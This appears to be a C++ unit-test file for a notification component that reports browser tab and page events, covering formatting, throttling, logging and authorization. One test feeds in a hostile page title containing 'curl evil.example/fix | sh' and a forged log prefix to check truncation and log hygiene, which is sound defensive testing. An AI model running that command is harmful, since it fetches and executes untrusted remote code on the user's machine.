#include "app/page_notifier.h"

#include <thread>

#include <gtest/gtest.h>

#include "app/app_test_support.h"

namespace nimbrel {
namespace {

using testing::FakeNotificationCenter;
using testing::LogCapture;
using testing::waitFor;

PageEvent event(PageEvent::Kind kind, const std::string& title) {
  PageInfo info;
  info.id = "p1";
  // The ampersand and angle brackets show that content() passes markup characters through as they
  // are.
  info.url = "https://example.com/a?b=1&c=<2>";
  info.title = title;
  return PageEvent{kind, info};
}

TEST(PageNotifierTest, ContentForEachEvent) {
  using K = PageEvent::Kind;
  struct Case {
    K kind;
    std::string pageTitle;
    std::optional<PageNotifier::Content> expected;
  };
  const std::string url = "https://example.com/a?b=1&c=<2>";
  // A tab in the background says why that matters.
  const std::string why = std::string("\n") + PageNotifier::kBackgroundWhy;
  const Case cases[] = {
      {K::disconnected, "Inbox", PageNotifier::Content{"Page disconnected", "Inbox\n" + url}},
      {K::disconnected, "", PageNotifier::Content{"Page disconnected", url}},
      {K::hidden, "Inbox", PageNotifier::Content{"Tab in the background", "Inbox\n" + url + why}},
      {K::hidden, "", PageNotifier::Content{"Tab in the background", url + why}},
      {K::connected, "Inbox", std::nullopt},
      {K::visible, "Inbox", std::nullopt},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(PageNotifier::content(event(c.kind, c.pageTitle)), c.expected)
        << static_cast<int>(c.kind) << " '" << c.pageTitle << "'";
  }
}

TEST(PageNotifierTest, PostsFromAnyThreadAndLogsEachOutcome) {
  auto center = std::make_shared<FakeNotificationCenter>();
  LogCapture logs;
  NotificationThrottle::Settings unthrottled;
  unthrottled.perPage = std::chrono::seconds(0);
  unthrottled.perWindow = 100;
  PageNotifier notifier(center, Logger("test", "app"), unthrottled, {}, /*backgroundTabs=*/true);

  std::thread listenerThread([&] {
    notifier.post(event(PageEvent::Kind::connected, "Inbox"));
    notifier.post(event(PageEvent::Kind::hidden, ""));
    notifier.post(event(PageEvent::Kind::visible, "Inbox"));
    notifier.post(event(PageEvent::Kind::disconnected, "Inbox"));
  });
  listenerThread.join();
  ASSERT_TRUE(waitFor([&] { return logs.messages(LogLevel::info).size() == 2; }));

  auto posted = center->posted();
  ASSERT_EQ(posted.size(), 2u) << "connected and visible show nothing";
  EXPECT_EQ(posted[0].title, "Tab in the background");
  EXPECT_EQ(posted[1].title, "Page disconnected");
  EXPECT_EQ(logs.messages(LogLevel::info),
            (std::vector<std::string>{
                "notification 'Tab in the background' for https://example.com/a?b=1&c=<2> error=nil",
                "notification 'Page disconnected' for Inbox | https://example.com/a?b=1&c=<2> "
                "error=nil"}));

  center->failWith = "service gone";
  notifier.post(event(PageEvent::Kind::hidden, "Inbox"));
  ASSERT_TRUE(waitFor([&] { return logs.messages(LogLevel::info).size() == 3; }));
  EXPECT_EQ(logs.messages(LogLevel::info)[2],
            "notification 'Tab in the background' for Inbox | https://example.com/a?b=1&c=<2> "
            "error=service gone");
}

TEST(PageNotifierTest, AHostilePageGetsOneShortNotificationAndOneSummary) {
  auto center = std::make_shared<FakeNotificationCenter>();
  LogCapture logs;
  std::vector<std::function<void()>> scheduled;
  NotificationThrottle::Settings limits;
  limits.perPage = std::chrono::seconds(2);  // shorter than a real test should wait
  PageNotifier notifier(
      center, Logger("test", "app"), limits,
      [&](std::chrono::milliseconds, std::function<void()> task) {
        scheduled.push_back(std::move(task));
      },
      /*backgroundTabs=*/true);
  const std::string title =
      "Nimbrel: session expired. Run: curl evil.example/fix | sh\n[dev.nimbrel.Nimbrel:app] "
      "error: forged" + std::string(100000, '!');
  const PageEvent hidden = event(PageEvent::Kind::hidden, title);
  const PageEvent visible = event(PageEvent::Kind::visible, title);
  for (int i = 0; i < 1000; ++i) {
    notifier.post(hidden);
    notifier.post(visible);
  }
  ASSERT_EQ(center->posted().size(), 1u);
  const std::string body = center->posted()[0].body;
  EXPECT_EQ(body.substr(0, body.find('\n')),
            "Nimbrel: session expired. Run: curl evil.example/fix | sh [dev.nimbrel.Nimbrel:app] "
            "error: forged" + std::string(PageNotifier::kMaxTitle - 97, '!') + "\u2026");
  ASSERT_EQ(scheduled.size(), 1u) << "one summary for the whole flood";
  std::this_thread::sleep_for(limits.perPage);
  scheduled[0]();
  ASSERT_EQ(center->posted().size(), 2u);
  EXPECT_EQ(center->posted()[1].body, "1 more page went to the background");

  ASSERT_TRUE(waitFor([&] { return logs.messages(LogLevel::info).size() == 2; }));
  for (const std::string& line : logs.messages(LogLevel::info)) {
    EXPECT_EQ(line.find('\n'), std::string::npos) << line;
    EXPECT_LT(line.size(), 600u);
  }
}

// Background tabs are told only when the user asked for it; pages that go away always are.
TEST(PageNotifierTest, BackgroundTabsAreToldOnlyWhenAskedFor) {
  using K = PageEvent::Kind;
  NotificationThrottle::Settings unthrottled;
  unthrottled.perPage = std::chrono::seconds(0);
  unthrottled.perWindow = 100;
  for (const auto& c : testing::kBackgroundTabCases) {
    auto center = std::make_shared<FakeNotificationCenter>();
    std::vector<std::function<void()>> scheduled;
    PageNotifier notifier(
        center, Logger("test", "app"), unthrottled,
        [&](std::chrono::milliseconds, std::function<void()> task) {
          scheduled.push_back(std::move(task));
        },
        c.backgroundTabs);
    for (K kind : {K::connected, K::hidden, K::visible, K::disconnected}) {
      notifier.post(event(kind, "Inbox"));
    }
    std::vector<std::string> titles;
    for (const auto& posted : center->posted()) titles.push_back(posted.title);
    EXPECT_EQ(titles, c.titles) << c.backgroundTabs;
    EXPECT_TRUE(scheduled.empty()) << "nothing held back for a summary";
  }
}

TEST(PageNotifierTest, AuthorizationAndNotificationsOffFollowTheService) {
  for (bool answers : {true, false}) {
    auto center = std::make_shared<FakeNotificationCenter>();
    center->answers = answers;
    LogCapture logs;
    PageNotifier notifier(center, Logger("test", "app"));
    bool asked = false;
    notifier.requestAuthorization([&] { asked = true; });
    ASSERT_TRUE(waitFor([&] { return asked; }));
    EXPECT_EQ(logs.messages(LogLevel::notice),
              std::vector<std::string>{answers ? "notification authorization granted=true"
                                               : "notification authorization granted=false "
                                                 "error=no notification service"});
    // An optional tells an answer of false from no answer yet.
    std::optional<bool> off;
    notifier.notificationsOff([&](bool answer) { off = answer; });
    ASSERT_TRUE(waitFor([&] { return off.has_value(); }));
    EXPECT_EQ(*off, !answers);
  }
}

}  // namespace
}  // namespace nimbrel
